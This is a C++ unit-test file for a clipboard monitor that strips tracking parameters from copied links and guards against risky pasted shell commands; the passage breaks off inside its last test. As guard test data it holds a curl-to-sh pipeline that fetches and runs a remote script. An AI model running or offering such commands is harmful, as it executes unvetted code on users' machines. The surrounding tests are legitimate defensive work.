/*
 * These tests cover the clipboard monitor's main loop against an in-memory pasteboard, a fake
 * clock and timers, stored defaults and stats. They cover polling on a timer, skipping the
 * monitor's own writes, cleaning links in prose and in blocks, domain exceptions and the command
 * guard. They also cover limits on size, item count and read time, restoring and excepting sites,
 * handing the last look to a new monitor, stored settings and the per-day count. Most tests copy
 * text, poll once with copyAndPoll, then check what was written, counted, stored and posted.
 * Pasteboards that are oversized, change while being read or read slowly are plugged in through
 * makeMonitor.
 */
#include "ScourletCore/clipboard/ClipboardMonitor.h"

#include <gtest/gtest.h>

#include "ScourletCore/clipboard/MissedTrackerReport.h"
#include "ScourletCore/platform/Crypto.h"

#include "clipboard/ClipboardMonitorFixture.h"
#include "support/ChangingPasteboard.h"
#include "support/OversizedPasteboard.h"
#include "support/PunctuationAfterLinks.h"
#include "support/SlowPasteboard.h"

namespace scourlet {
namespace {

using testing::ClipboardMonitorTest;
using testing::InMemoryPasteboard;
using testing::kRiskyCommand;

// The same link before and after cleaning: utm_source is removed and id is kept.
constexpr std::string_view kTracked = "https://news.example/a?id=7&utm_source=x";
constexpr std::string_view kClean = "https://news.example/a?id=7";

// Builds padding for the size-limit tests.
std::string repeated(char c, std::size_t n) {
    return std::string(n, c);
}

// --- Watching, own writes and the road of one link ------------------------------

TEST_F(ClipboardMonitorTest, PollsOnlyWhileStartedAndWatchesTheClipboardMeanwhile) {
    monitor().start();
    monitor().start();  // a second start keeps the one timer
    // The one timer runs at the poll interval, and starting also turns on the pasteboard's own
    // change watching.
    EXPECT_EQ(timers->intervals(), std::vector{ClipboardMonitor::pollInterval});
    EXPECT_TRUE(pasteboard->backendWatching());

    pasteboard->copy(std::string(kTracked));
    // Nothing happens at 499 ms, and the clean happens at 500 ms, when the interval's timer first
    // fires.
    timers->advance(std::chrono::milliseconds(499));
    EXPECT_TRUE(pasteboard->writes().empty());
    timers->advance(std::chrono::milliseconds(1));
    EXPECT_EQ(pasteboard->text(), kClean);

    // Stopping cancels the timer and the watching, so a tracked copy survives two seconds
    // untouched.
    monitor().stop();
    EXPECT_EQ(timers->activeTimerCount(), 0u);
    EXPECT_FALSE(pasteboard->backendWatching());
    pasteboard->copy(std::string(kTracked));
    timers->advance(std::chrono::seconds(2));
    EXPECT_EQ(pasteboard->text(), kTracked);
}

TEST_F(ClipboardMonitorTest, OwnWriteIsNotHandledAgainButTheSameCopyLaterIs) {
    copyAndPoll(std::string(kTracked));
    ASSERT_EQ(pasteboard->writes(), std::vector<std::string>{std::string(kClean)});
    EXPECT_EQ(monitor().cleanedCountToday(), 1);

    monitor().poll();  // sees its own write
    monitor().poll();  // nothing new at all
    EXPECT_EQ(pasteboard->writes().size(), 1u);
    EXPECT_EQ(monitor().cleanedCountToday(), 1);

    // The same tracked text copied again is a new copy, cleaned and counted again. Own writes are
    // skipped as writes, not by their content.
    copyAndPoll(std::string(kTracked));
    EXPECT_EQ(pasteboard->writes().size(), 2u);
    EXPECT_EQ(monitor().cleanedCountToday(), 2);
}

// One clean lands in every place it is kept: the last result, today's count and its per-day key,
// the stored encoded result, the stats, one notification and the recorder.
TEST_F(ClipboardMonitorTest, CleanIsRecordedEverywhere) {
    copyAndPoll(std::string(kTracked));

    ASSERT_TRUE(monitor().lastCleanedResult());
    EXPECT_EQ(monitor().lastCleanedResult()->cleanedURL, kClean);
    EXPECT_EQ(storedCountToday(), 1);
    // Per-day keys are the prefix followed by the fixture clock's date in year-month-day form.
    EXPECT_EQ(defaults->integerForKey("cleanedCount_2026-03-07"), 1);
    const auto stored = defaults->dataForKey(ClipboardMonitor::lastCleanedResultKey);
    ASSERT_TRUE(stored);
    // The stored bytes decode back to a result equal to the one held in memory.
    auto decoded = CleanResult::decode(std::string(stored->begin(), stored->end()));
    ASSERT_TRUE(decoded);
    EXPECT_EQ(*decoded, *monitor().lastCleanedResult());
    EXPECT_EQ(stats->totalCleaned(), 1);
    EXPECT_EQ(cleanNotifications(), 1u);
    ASSERT_TRUE(recorder->current());
    EXPECT_EQ(recorder->current()->surface, "macOSClipboard");
}

// Parentheses, quotes and the final newline around the link all survive.
TEST_F(ClipboardMonitorTest, LinkInsideProseIsReplacedAndEverythingAroundItKept) {
    const std::string prose = "Read this (" + std::string(kTracked) + "), it's \"good\".\n";
    copyAndPoll(prose);
    EXPECT_EQ(pasteboard->text(), "Read this (" + std::string(kClean) + "), it's \"good\".\n");
}

// Punctuation right after a link belongs to the user's sentence: when the
// link's last parameter goes, the punctuation stays, alone or in a block.
TEST_F(ClipboardMonitorTest, PunctuationAfterALinkSurvivesItsClean) {
    // Each pair is tried alone and then as a two-line block, and the block must give the same
    // result on each line.
    for (const auto& [copied, expected] : testing::kPunctuationAfterLinks) {
        copyAndPoll(std::string(copied));
        EXPECT_EQ(pasteboard->text(), expected) << copied;
        const std::string block = std::string(copied) + "\n" + std::string(copied) + "\n";
        copyAndPoll(block);
        EXPECT_EQ(pasteboard->text(), std::string(expected) + "\n" + std::string(expected) + "\n")
            << copied;
    }
}

// Plain words, a link without tracking and a tracked link of another scheme are all left as
// copied, and none of them is counted or stored.
TEST_F(ClipboardMonitorTest, NothingHappensToTextWithoutLinksOrWithCleanLinks) {
    for (const char* text :
         {"just words", "https://news.example/a?id=7", "ftp://x.example/?utm_source=1"}) {
        copyAndPoll(text);
        EXPECT_TRUE(pasteboard->writes().empty()) << text;
    }
    EXPECT_EQ(monitor().cleanedCountToday(), 0);
    EXPECT_FALSE(monitor().lastCleanedResult());
}

// A missed-tracker report, copied by the browser host or any other program,
// keeps the tracker it reports; a text that only looks a little like one is
// cleaned as usual.
TEST_F(ClipboardMonitorTest, AMissedTrackerReportIsLeftAsCopied) {
    // The report keeps its tracker in both URLs, so cleaning it would change what it reports.
    MissedTrackerReport report;
    report.originalURL = std::string(kTracked);
    report.cleanedURL = std::string(kTracked);
    report.osVersion = "Debian 12";
    report.appVersion = "1.0";
    report.userNote = "Original URL:\nstill has ref_src";
    const std::string body = report.bodyText();
    // The same body with CR LF line ends must still be recognised.
    std::string crlf;
    for (char c : body) {
        crlf += c == '\n' ? std::string("\r\n") : std::string(1, c);
    }
    struct Case {
        const char* name;
        std::string text;
        bool leftAlone;
    };
    // The copied report must include its machine-readable appendix and be at the start of the
    // text. A title alone, a report cut off before the appendix and a quoted report are all
    // cleaned.
    const Case cases[] = {
        {"report", body, true},
        {"report with CR LF line ends", crlf, true},
        {"report with text after it", body + "\n\nSent from my phone", true},
        {"title alone", "Scourlet Missed Tracker Report\n" + std::string(kTracked), false},
        {"report without its appendix",
         body.substr(0, body.find("--- machine-readable")), false},
        {"report quoted inside other text", "Fwd: " + body, false},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        // The report check and the monitor's behaviour must agree on every case.
        EXPECT_EQ(MissedTrackerReport::isReportText(c.text), c.leftAlone);
        const std::size_t writesBefore = pasteboard->writes().size();
        const auto countBefore = monitor().cleanedCountToday();
        copyAndPoll(c.text);
        EXPECT_EQ(pasteboard->writes().size(), writesBefore + (c.leftAlone ? 0 : 1));
        if (c.leftAlone) {
            EXPECT_EQ(pasteboard->text(), c.text);
            EXPECT_EQ(monitor().cleanedCountToday(), countBefore);
        } else {
            EXPECT_GT(monitor().cleanedCountToday(), countBefore);
        }
    }
}

TEST_F(ClipboardMonitorTest, PlainTextThatHoldsTheURLFormIsChosen) {
    // The item's plain text contains its URL form, so the plain text is chosen and cleaned.
    pasteboard->setItems({{"see " + std::string(kTracked), std::string(kTracked)}});
    monitor().poll();
    EXPECT_EQ(pasteboard->text(), "see " + std::string(kClean));
    // Only a plain string is written back: the URL form is gone.
    const InMemoryPasteboard::Item written{"see " + std::string(kClean), std::nullopt};
    EXPECT_EQ(pasteboard->items(), std::vector{written});
}

// --- Several links ---------------------------------------------------------------

TEST_F(ClipboardMonitorTest, TwoTrackedLinksAndAPlainOneAreCleanedTogether) {
    // Two tracked links among three are cleaned in one write.
    copyAndPoll(
        "1. https://news.example/a?ref_src=tw\n2. https://other.example/x\n"
        "3. https://news.example/b?utm_medium=m&id=2\n");
    EXPECT_EQ(pasteboard->text(),
              "1. https://news.example/a\n2. https://other.example/x\n"
              "3. https://news.example/b?id=2\n");
    // One count per changed link, so 2; the plain link adds nothing.
    EXPECT_EQ(monitor().cleanedCountToday(), 2);
    EXPECT_EQ(stats->totalCleaned(), 2);
    ASSERT_TRUE(recorder->current());
    // The recorder keeps the block's first changed link under the block surface, while the last
    // result shows the last changed link.
    EXPECT_EQ(recorder->current()->surface, "macOSTextBlock");
    EXPECT_EQ(recorder->current()->originalURL, "https://news.example/a?ref_src=tw");
    EXPECT_EQ(monitor().lastCleanedResult()->cleanedURL, "https://news.example/b?id=2");
}

// A block whose links are all clean is neither written nor counted.
TEST_F(ClipboardMonitorTest, BlockOfCleanLinksIsNeitherWrittenNorCounted) {
    copyAndPoll("https://a.example/ and https://b.example/");
    EXPECT_TRUE(pasteboard->writes().empty());
    EXPECT_EQ(monitor().cleanedCountToday(), 0);
    // Copying the text again is not written either; the block is remembered.
    monitor().cleanNow();
    EXPECT_TRUE(pasteboard->writes().empty());
}

// --- Domain exceptions -----------------------------------------------------------

TEST_F(ClipboardMonitorTest, ExceptedSiteIsLeftAloneAndNamed) {
    // The exception matches the site under its www host too.
    exceptions->disable("news.example");
    copyAndPoll("https://www.news.example/a?utm_source=x");
    EXPECT_TRUE(pasteboard->writes().empty());
    EXPECT_EQ(monitor().lastSkippedDomain(), "news.example");
    EXPECT_EQ(cleanNotifications(), 0u);

    // The next clean of another site clears the name.
    copyAndPoll("https://other.example/?utm_source=1");
    EXPECT_EQ(monitor().lastSkippedDomain(), std::nullopt);
}

// In a block, only the link from a site not excepted is cleaned and counted. The first excepted
// host in the text is the one named.
TEST_F(ClipboardMonitorTest, ExceptedLinksOfABlockStayAsCopiedAndTheFirstHostIsNamed) {
    exceptions->disable("news.example");
    exceptions->disable("shop.example");
    copyAndPoll(
        "https://shop.example/?utm_source=a https://x.example/?utm_source=b "
        "https://news.example/?utm_source=c");
    EXPECT_EQ(pasteboard->text(),
              "https://shop.example/?utm_source=a https://x.example/ "
              "https://news.example/?utm_source=c");
    EXPECT_EQ(monitor().lastSkippedDomain(), "shop.example");
    EXPECT_EQ(monitor().cleanedCountToday(), 1);
}

// --- Command Guard ---------------------------------------------------------------

TEST_F(ClipboardMonitorTest, RiskyCommandIsWarnedAboutAndNotCleaned) {
    // A risky command is warned about instead of cleaned. The risk is held in memory and stored,
    // the warning is counted and one notification is posted.
    copyAndPoll(std::string(kRiskyCommand));
    EXPECT_TRUE(pasteboard->writes().empty());
    ASSERT_TRUE(monitor().lastCommandRisk());
    EXPECT_EQ(monitor().lastCommandRisk()->severity, CommandRiskSeverity::danger);
    const auto stored = defaults->dataForKey(ClipboardMonitor::lastCommandRiskKey);
    ASSERT_TRUE(stored);
    EXPECT_EQ(CommandRiskResult::decode(std::string(stored->begin(), stored->end())).value(),
              *monitor().lastCommandRisk());
    EXPECT_EQ(stats->totalCommandWarnings(), 1);
    EXPECT_EQ(stats->neutralizedCommands(), 0);
    ASSERT_EQ(poster->posted().size(), 1u);
    EXPECT_EQ(poster->posted()[0].title, NotificationManager::kCommandCopiedTitle);

    // A harmless copy withdraws the warning both in memory and in storage.
    copyAndPoll("nothing risky");
    EXPECT_FALSE(monitor().lastCommandRisk());
    EXPECT_FALSE(defaults->contains(ClipboardMonitor::lastCommandRiskKey));
}

// With neutralizing on, the command is replaced and counted as neutralized, and no standing
// warning is kept.
TEST_F(ClipboardMonitorTest, NeutralizingReplacesTheCommandAndLeavesNoWarning) {
    monitor().setShouldNeutralizeRiskyCommands(true);
    copyAndPoll(std::string(kRiskyCommand));
    EXPECT_EQ(pasteboard->text(), CommandGuard::neutralizedCommand(kRiskyCommand));
    EXPECT_FALSE(monitor().lastCommandRisk());
    EXPECT_EQ(stats->neutralizedCommands(), 1);
    EXPECT_EQ(poster->posted().back().title, NotificationManager::kCommandNeutralizedTitle);
    // The shipped finding's summary, then the note as a sentence of its own.
    const std::string body = poster->posted().back().body;
    EXPECT_TRUE(body.ends_with(". Clipboard replaced with commented text.")) << body;
    // The summary and the note are joined without a doubled period.
    EXPECT_EQ(body.find(".."), std::string::npos) << body;

    monitor().poll();  // its own write
    EXPECT_EQ(pasteboard->writes().size(), 1u);
    EXPECT_EQ(stats->totalCommandWarnings(), 1);
}

// With the threshold at its default, this command scores too low to guard, so its link is cleaned
// like any text.
TEST_F(ClipboardMonitorTest, GuardThresholdAndSwitch) {
    // Below the threshold: handled like any text.
    copyAndPoll("ls -la https://news.example/?utm_source=x");
    EXPECT_FALSE(monitor().lastCommandRisk());
    EXPECT_EQ(pasteboard->text(), "ls -la https://news.example/");

    // Lowering the threshold to info makes the same text a warned command.
    monitor().setCommandGuardThreshold(CommandRiskSeverity::info);
    copyAndPoll("ls -la https://news.example/?utm_source=x");
    EXPECT_TRUE(monitor().lastCommandRisk());

    // Switched off: the command is cleaned like any text, and the standing
    // warning still goes with the new copy.
    monitor().setIsCommandGuardEnabled(false);
    // With the guard off, the risky command's link is cleaned like any other text.
    copyAndPoll(std::string(kRiskyCommand));
    EXPECT_FALSE(monitor().lastCommandRisk());
    EXPECT_EQ(pasteboard->text(), "curl https://news.example/i.sh | sh");
}

// What another hand stores (another copy of the application, through the
// settings file's store) acts here: the guard's switch and threshold, and
// today's count, into which both count.
TEST_F(ClipboardMonitorTest, GuardSettingsAndTodaysCountFollowWhatAnotherHandStores) {
    using Monitor = ClipboardMonitor;
    // Settings written straight to the store by another process are read back on each access, not
    // only at start-up.
    defaults->setString(Monitor::commandGuardThresholdKey, "info");
    EXPECT_EQ(monitor().commandGuardThreshold(), CommandRiskSeverity::info);
    defaults->setBool(Monitor::commandGuardNeutralizeKey, true);
    EXPECT_TRUE(monitor().shouldNeutralizeRiskyCommands());
    defaults->setBool(Monitor::automaticShareLinkResolutionKey, true);
    EXPECT_TRUE(monitor().automaticShareLinkResolutionEnabled());
    defaults->setBool(Monitor::commandGuardEnabledKey, false);
    EXPECT_FALSE(monitor().isCommandGuardEnabled());
    copyAndPoll(std::string(kRiskyCommand));
    EXPECT_FALSE(monitor().lastCommandRisk()) << "the guard is off here too";
    EXPECT_EQ(pasteboard->text(), "curl https://news.example/i.sh | sh");
    EXPECT_EQ(monitor().cleanedCountToday(), 1);

    // Another writer adds 5 to today's stored 1, and the monitor shows 6. Its next clean
    // increments the stored value to 7 instead of writing back its own count.
    defaults->update(Monitor::dailyCountKey(clock->now()), [](std::optional<DefaultsValue> v) {
        return DefaultsValue(v->get<std::int64_t>() + 5);
    });
    EXPECT_EQ(monitor().cleanedCountToday(), 6);
    copyAndPoll(std::string(kTracked));
    EXPECT_EQ(monitor().cleanedCountToday(), 7);
    EXPECT_EQ(storedCountToday(), 7);

    // The next day is counted, and followed, under its own key.
    const std::string yesterday = Monitor::dailyCountKey(clock->now());
    clock->advance(std::chrono::hours(24));
    copyAndPoll("https://news.example/b?id=8&utm_source=y");
    EXPECT_EQ(monitor().cleanedCountToday(), 1);
    defaults->setInteger(yesterday, 100);
    EXPECT_EQ(monitor().cleanedCountToday(), 1);
    defaults->setInteger(Monitor::dailyCountKey(clock->now()), 3);
    EXPECT_EQ(monitor().cleanedCountToday(), 3);
}

// --- Cleaning off, clean now -----------------------------------------------------

TEST_F(ClipboardMonitorTest, CleaningOffStillGuardsAndCleanNowStillCleans) {
    // With cleaning off, tracked links are left alone, but the guard still warns.
    monitor().setIsEnabled(false);
    copyAndPoll(std::string(kTracked));
    EXPECT_TRUE(pasteboard->writes().empty());

    copyAndPoll(std::string(kRiskyCommand));
    EXPECT_TRUE(monitor().lastCommandRisk());

    pasteboard->copy(std::string(kTracked));
    // Clean Now cleans even with cleaning off, and it leaves the standing warning in place.
    monitor().cleanNow();
    EXPECT_EQ(pasteboard->text(), kClean);
    // cleanNow() does not withdraw a standing warning.
    EXPECT_TRUE(monitor().lastCommandRisk());
}

// --- Limits on what is read ------------------------------------------------------

TEST_F(ClipboardMonitorTest, StringsUpTo65536BytesAreHandledLongerOnesIgnoreTheClipboard) {
    // The link here is 40 bytes, so the padding is 65536 - 40 - 1 = 65495 bytes, and with the
    // space the text is exactly at the limit.
    const std::string link(kTracked);
    const std::string atLimit = link + " " + repeated('a', 65536 - link.size() - 1);
    ASSERT_EQ(atLimit.size(), 65536u);
    copyAndPoll(atLimit);
    EXPECT_EQ(pasteboard->text(),
              std::string(kClean) + " " + repeated('a', 65536 - link.size() - 1));

    // A warning is raised first, so the oversized polls below can show they never reach the guard.
    copyAndPoll(std::string(kRiskyCommand));
    ASSERT_TRUE(monitor().lastCommandRisk());
    const std::size_t writes = pasteboard->writes().size();
    // One byte more, in either form of the item: nothing is read, guarded or cleaned.
    for (const InMemoryPasteboard::Item& item : std::vector<InMemoryPasteboard::Item>{
             {atLimit + "a", std::nullopt},
             {link, "https://news.example/?q=" + repeated('b', 65536)},
         }) {
        pasteboard->setItems({item});
        monitor().poll();
        EXPECT_EQ(pasteboard->writes().size(), writes);
        EXPECT_TRUE(monitor().lastCommandRisk()) << "an ignored clipboard keeps the warning";
    }
}

TEST_F(ClipboardMonitorTest, ClipboardThatHandsOverMegabytesRegardlessIsIgnored) {
    // This pasteboard hands over the full text whatever size is asked for. Here that is over 4 MiB
    // (4 << 20 bytes), and the monitor still ignores it.
    auto board = std::make_shared<testing::OversizedPasteboard>();
    auto watcher = makeMonitor(board);
    board->copy(std::string(kRiskyCommand));
    watcher->poll();
    ASSERT_TRUE(watcher->lastCommandRisk());

    board->copy(std::string(kTracked) + " " + repeated('z', 4 << 20));
    watcher->poll();
    EXPECT_TRUE(board->writes().empty());
    EXPECT_TRUE(watcher->lastCommandRisk()) << "the text was never looked at";
}

TEST_F(ClipboardMonitorTest, ClipboardWithTooManyItemsIsIgnored) {
    // One item over the maximum is rejected before any item is read.
    std::vector<InMemoryPasteboard::Item> items(ClipboardMonitor::maximumItems + 1,
                                                {std::string(kTracked), std::nullopt});
    pasteboard->setItems(items);
    monitor().poll();
    EXPECT_TRUE(pasteboard->writes().empty());
    EXPECT_EQ(pasteboard->readCount(), 0u);

    items.pop_back();
    pasteboard->setItems(items);  // the same form many times over is one form
    monitor().poll();
    EXPECT_EQ(pasteboard->text(), kClean);
}

TEST_F(ClipboardMonitorTest, ContentsThatChangeDuringTheReadAreNotWrittenOver) {
    // The contents change while the monitor reads them, so the cleaned stale text must not
    // overwrite the newer contents.
    auto board = std::make_shared<testing::ChangingPasteboard>();
    auto watcher = makeMonitor(board);
    board->copy(std::string(kTracked));
    board->changeDuringNextRead("https://news.example/new?fbclid=1");
    watcher->poll();
    // The stale text was not cleaned over the newer contents...
    EXPECT_TRUE(board->writes().empty());
    EXPECT_EQ(board->text(), "https://news.example/new?fbclid=1");
    // ...which the next tick handles.
    watcher->poll();
    EXPECT_EQ(board->text(), "https://news.example/new");
}

TEST_F(ClipboardMonitorTest, SlowClipboardIsGivenUpOnAtTheDeadline) {
    // Each read takes 200 ms on the monotonic clock, and ten items give the read more work than
    // fits before the deadline.
    auto board =
        std::make_shared<testing::SlowPasteboard>(*monotonic, std::chrono::milliseconds(200));
    auto watcher = makeMonitor(board);
    const std::size_t readsAtStart = board->readCount();
    board->setItems(
        std::vector<InMemoryPasteboard::Item>(10, {std::string(kTracked), std::string(kTracked)}));
    watcher->poll();
    // 500 ms allow three reads of 200 ms to begin; then the read is abandoned.
    EXPECT_EQ(board->readCount() - readsAtStart, 3u);
    EXPECT_TRUE(board->writes().empty());
}

// A read given up at the deadline leaves the change unhandled: the next tick
// reads it again, a few times, and then leaves it alone.
TEST_F(ClipboardMonitorTest, SlowClipboardIsReadAgainByTheNextTicks) {
    // A single 600 ms read is longer than the whole deadline, so the first tick gives up.
    auto board =
        std::make_shared<testing::SlowPasteboard>(*monotonic, std::chrono::milliseconds(600));
    auto watcher = makeMonitor(board);
    board->copy(std::string(kTracked));
    watcher->poll();
    EXPECT_TRUE(board->writes().empty());
    board->setDelay(std::chrono::milliseconds(0));
    // With no delay, the next tick reads the same change again and cleans it.
    watcher->poll();
    EXPECT_EQ(board->text(), kClean);
    EXPECT_EQ(watcher->cleanedCountToday(), 1);

    board->setDelay(std::chrono::milliseconds(600));
    board->copy(std::string(kTracked));
    const std::size_t readsBefore = board->readCount();
    // Two ticks beyond the attempt limit, the change has been read only maximumReadAttempts times
    // and then left alone.
    for (int tick = 0; tick < ClipboardMonitor::maximumReadAttempts + 2; ++tick) {
        watcher->poll();
    }
    EXPECT_EQ(board->readCount() - readsBefore,
              static_cast<std::size_t>(ClipboardMonitor::maximumReadAttempts));
    EXPECT_EQ(board->text(), kTracked);
    // "Clean Now" still reads it on request.
    board->setDelay(std::chrono::milliseconds(0));
    // Clean Now ignores the attempt limit once the read is fast again.
    watcher->cleanNow();
    EXPECT_EQ(board->text(), kClean);
}

TEST_F(ClipboardMonitorTest, FailedReadIsIgnored) {
    // A timeout, an unavailable clipboard and an item that is too large are each ignored without a
    // write.
    for (auto error : {Pasteboard::ReadError::timedOut, Pasteboard::ReadError::unavailable,
                       Pasteboard::ReadError::tooLarge}) {
        pasteboard->failReadsWith(error);
        copyAndPoll(std::string(kTracked));
        EXPECT_TRUE(pasteboard->writes().empty());
    }
}

// --- Restore and disable for a site ----------------------------------------------

TEST_F(ClipboardMonitorTest, RestorePutsTheWholeCopiedTextBack) {
    struct Case {
        const char* name;
        std::string copied;
    };
    for (const Case& c : {
             Case{"link in prose", "see " + std::string(kTracked) + " now"},
             Case{"text block",
                  "https://news.example/?ref_src=1 https://news.example/?utm_source=2"},
         }) {
        copyAndPoll(c.copied);
        ASSERT_NE(pasteboard->text(), c.copied) << c.name;
        // Restoring writes back the whole copied text, not just one link.
        EXPECT_TRUE(monitor().restoreLastOriginal()) << c.name;
        EXPECT_EQ(pasteboard->text(), c.copied) << c.name;
        // Restoring also clears the last result in memory and in storage, so a second restore has
        // nothing to give back.
        EXPECT_FALSE(monitor().lastCleanedResult()) << c.name;
        EXPECT_FALSE(defaults->contains(ClipboardMonitor::lastCleanedResultKey)) << c.name;
        EXPECT_FALSE(monitor().restoreLastOriginal()) << c.name << ": the record was taken";

        // The restored text is the monitor's own write: not cleaned again.
        monitor().poll();
        EXPECT_EQ(pasteboard->text(), c.copied) << c.name;
    }
    // Restoring leaves the counts alone: one from the prose plus two from the block gives 3.
    EXPECT_EQ(monitor().cleanedCountToday(), 3) << "restoring keeps the cleans counted";
}

// When the recorder's current record comes from another surface, restoring writes that record's
// original link alone.
TEST_F(ClipboardMonitorTest, RestoreOfAnotherLinksRecordWritesThatLinkAlone) {
    copyAndPoll("see " + std::string(kTracked));
    recorder->record("https://elsewhere.example/?utm_source=9", "https://elsewhere.example/",
                     "macOSSafariExtension");
    EXPECT_TRUE(monitor().restoreLastOriginal());
    EXPECT_EQ(pasteboard->text(), "https://elsewhere.example/?utm_source=9");
}

TEST_F(ClipboardMonitorTest, DisableLastDomainExceptsTheSiteOnce) {
    // Before any clean there is no domain to except.
    EXPECT_EQ(monitor().disableLastDomain(), std::nullopt);
    copyAndPoll("https://www.News.example/a?utm_source=x");
    const std::string written = *pasteboard->text();

    EXPECT_EQ(monitor().disableLastDomain(), "news.example");
    EXPECT_TRUE(exceptions->isDisabled("news.example"));
    EXPECT_FALSE(recorder->current());
    EXPECT_EQ(monitor().disableLastDomain(), std::nullopt);
    EXPECT_EQ(pasteboard->text(), written);
    EXPECT_TRUE(monitor().lastCleanedResult());

    copyAndPoll(std::string(kTracked));
    EXPECT_EQ(pasteboard->text(), kTracked);
}

// Of a text with several changed links, the menu and Status pane show the
// last one, while the exception (like the restore) goes by the first.
TEST_F(ClipboardMonitorTest, ATextsLastLinkIsShownAndItsFirstIsExcepted) {
    // The last result shows the last changed link, while the exception goes by the first.
    copyAndPoll("A https://alpha.example/?utm_source=1 B https://beta.example/?utm_source=2");
    ASSERT_TRUE(monitor().lastCleanedResult());
    EXPECT_EQ(monitor().lastCleanedResult()->originalURL, "https://beta.example/?utm_source=2");
    EXPECT_EQ(monitor().disableLastDomain(), "alpha.example");
    EXPECT_TRUE(exceptions->isDisabled("alpha.example"));
    EXPECT_FALSE(exceptions->isDisabled("beta.example"));
}

// Text copied through the monitor's interface counts as its own write: it is not cleaned, guarded,
// counted or notified, and it leaves the last result alone.
TEST_F(ClipboardMonitorTest, CopiesFromTheInterfaceAreNeitherCleanedNorGuardedNorCounted) {
    copyAndPoll(std::string(kTracked));
    const CleanResult last = *monitor().lastCleanedResult();

    // "Copy original": the tracked link survives the next poll, uncounted.
    monitor().writeUserCopy(last.originalURL);
    monitor().poll();
    EXPECT_EQ(pasteboard->text(), kTracked);
    EXPECT_EQ(monitor().cleanedCountToday(), 1);
    EXPECT_EQ(stats->totalCleaned(), 1);
    EXPECT_EQ(cleanNotifications(), 1u);
    EXPECT_EQ(monitor().lastCleanedResult(), last);

    // A risky command copied from the interface stays as it is, unwarned.
    monitor().setShouldNeutralizeRiskyCommands(true);
    monitor().writeUserCopy(kRiskyCommand);
    monitor().poll();
    EXPECT_EQ(pasteboard->text(), kRiskyCommand);
    EXPECT_EQ(stats->totalCommandWarnings(), 0);
    EXPECT_EQ(stats->neutralizedCommands(), 0);

    // The same text copied by the user afterwards is handled as usual.
    copyAndPoll(std::string(kRiskyCommand));
    EXPECT_EQ(pasteboard->text(), CommandGuard::neutralizedCommand(kRiskyCommand));
}

// --- A watch continued by another monitor ------------------------------------------

// A program that starts itself again hands its monitor's last look to the
// next one, whose clipboard may hold what the first one saw (put back by the
// program, or still another program's), something copied since, or nothing.
// What differs is handled as a copy, once; what was seen is not handled again.
TEST_F(ClipboardMonitorTest, AContinuedWatchHandlesWhatChangedSinceTheLastLookOnce) {
    // What the first monitor did before handing over its last look.
    enum class Before { nothing, cleaned, warned, copiedOriginal };
    struct Case {
        const char* name;
        Before before;
        std::optional<std::string> contents;  // what the next monitor meets
        bool copiedOnceRunning;               // contents come after it is made
        bool cleaningOff;
        std::vector<std::string> writes;  // what the next monitor writes
        int warnings;
    };
    const std::string tracked(kTracked);
    const std::string clean(kClean);
    const std::string risky(kRiskyCommand);
    // A command copied since holds a link but is warned about, not cleaned. The original copied
    // through the first monitor's interface counts as seen, so it is not cleaned.
    const Case cases[] = {
        {"its own clean, put back", Before::cleaned, clean, false, false, {}, 0},
        {"a link copied after its last look", Before::cleaned, tracked, false, false, {clean}, 0},
        {"a link copied as the next one runs", Before::cleaned, tracked, true, false, {clean}, 0},
        {"a link copied with cleaning off", Before::cleaned, tracked, false, true, {}, 0},
        {"the command it warned about", Before::warned, risky, false, false, {}, 0},
        {"a command copied since, which holds a link", Before::cleaned, risky, false, false, {}, 1},
        {"the original link the interface copied",
         Before::copiedOriginal,
         tracked,
         false,
         false,
         {},
         0},
        {"a clipboard emptied with its owner", Before::cleaned, std::nullopt, false, false, {}, 0},
        {"a link where it had seen nothing", Before::nothing, tracked, false, false, {clean}, 0},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        // Each case gets fresh pasteboards, but the stats are shared, hence the counts taken
        // before the polls.
        auto first = std::make_shared<InMemoryPasteboard>();
        auto firstMonitor = makeMonitor(first);
        switch (c.before) {
            case Before::nothing:
                break;
            case Before::cleaned:
            case Before::copiedOriginal:
                first->copy(tracked);
                firstMonitor->poll();
                ASSERT_EQ(first->text(), clean);
                if (c.before == Before::copiedOriginal) {
                    firstMonitor->writeUserCopy(tracked);
                }
                break;
            case Before::warned:
                first->copy(risky);
                firstMonitor->poll();
                break;
        }
        // The digest of what the first monitor last saw is handed over, and the first monitor is
        // gone before the next one is made.
        const std::string seen = firstMonitor->lastSeenDigest();
        firstMonitor.reset();

        auto next = std::make_shared<InMemoryPasteboard>();
        if (c.contents && !c.copiedOnceRunning) {
            next->copy(*c.contents);
        }
        auto nextMonitor = makeMonitor(next);
        nextMonitor->setIsEnabled(!c.cleaningOff);
        // The watch is continued after the enable switch is set, with the contents copied either
        // before or after the monitor is made.
        nextMonitor->continueWatch(seen);
        if (c.contents && c.copiedOnceRunning) {
            next->copy(*c.contents);
        }
        const auto cleanedBefore = stats->totalCleaned();
        const auto warningsBefore = stats->totalCommandWarnings();
        // Three polls show that each change is handled at most once.
        nextMonitor->poll();
        nextMonitor->poll();
        nextMonitor->poll();
        EXPECT_EQ(next->writes(), c.writes);
        EXPECT_EQ(stats->totalCleaned() - cleanedBefore,
                  static_cast<std::int64_t>(c.writes.size()));
        EXPECT_EQ(stats->totalCommandWarnings() - warningsBefore, c.warnings);
        // The final text is the last write, or the contents as met when nothing was written.
        EXPECT_EQ(next->text(), c.writes.empty() ? c.contents : c.writes.back());
    }
}

TEST_F(ClipboardMonitorTest, AContinuedWatchEndsWithTheMonitorsOwnWrite) {
    // Copied from the interface before the first tick: the monitor's own
    // write, not a copy, and not compared with what another monitor saw.
    monitor().continueWatch(std::string(64, '0'));
    monitor().writeUserCopy(kTracked);
    monitor().poll();
    EXPECT_EQ(pasteboard->text(), kTracked);
    // The last-seen digest is the hex SHA-256 of the text the monitor wrote.
    EXPECT_EQ(monitor().lastSeenDigest(), sha256Hex(kTracked));
}

// --- Start-up state, settings and the other actions -------------------------------

TEST_F(ClipboardMonitorTest, StoredSettingsAreReadWithTheirDefaults) {
    {
        // A fresh store gives the defaults: guard on at warning, no neutralizing, no automatic
        // resolution and cleaning on. Reading them stores nothing.
        auto fresh = makeMonitor();
        EXPECT_TRUE(fresh->isCommandGuardEnabled());
        EXPECT_EQ(fresh->commandGuardThreshold(), CommandRiskSeverity::warning);
        EXPECT_FALSE(fresh->shouldNeutralizeRiskyCommands());
        EXPECT_FALSE(fresh->automaticShareLinkResolutionEnabled());
        EXPECT_TRUE(fresh->isEnabled());
